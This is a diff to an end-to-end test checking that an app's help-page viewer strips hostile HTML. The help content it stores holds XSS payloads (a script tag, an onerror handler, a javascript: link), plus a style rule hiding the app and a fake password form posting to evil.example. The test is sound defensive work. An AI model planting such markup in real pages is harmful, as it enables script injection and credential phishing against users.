@@ -297,7 +297,8 @@ describe('small screens', () => {
   it('the page viewer shows a help page\'s text and runs neither its script nor its handlers', async () => {
     const before: string = await app.server.db.value(sql`SELECT contents FROM pages WHERE slug = 'help'`);
     const help = '<h2>Ajuda rápida</h2><p>Toque num <b>produto</b>.</p><script>window.__ran = "script"</script>' +
-      '<img src="x" onerror="window.__ran = \'onerror\'"><a id="bad" href="javascript:window.__ran=\'link\'">link</a>';
+      '<img src="x" onerror="window.__ran = \'onerror\'"><a id="bad" href="javascript:window.__ran=\'link\'">link</a>' +
+      '<style>ion-app { display: none }</style><form action="https://evil.example/"><input name="password"><button>Sign in</button></form>';
     await app.server.db.run(sql`UPDATE pages SET contents = ${help} WHERE slug = 'help'`);
     try {
       const d = await newOwner();
@@ -318,6 +319,9 @@ describe('small screens', () => {
       await page.waitForTimeout(300);
       expect(await page.evaluate(() => (window as any).__ran ?? null)).toBeNull();
       expect(await body.evaluate((b) => [b.querySelectorAll('script, [onerror]').length, b.querySelector('a')?.getAttribute('href') ?? null])).toEqual([0, null]);
+      // No style sheet to restyle the app, no form asking for a password.
+      expect(await body.evaluate((b) => b.querySelectorAll('style, form, input, button').length)).toBe(0);
+      expect(await page.locator('page-external ion-title').isVisible()).toBe(true);
       expect(statics).toEqual([['help', app.server.config.noSigninMarker]]);
       await screenshot(page, 'external-help');
       await page.context().close();
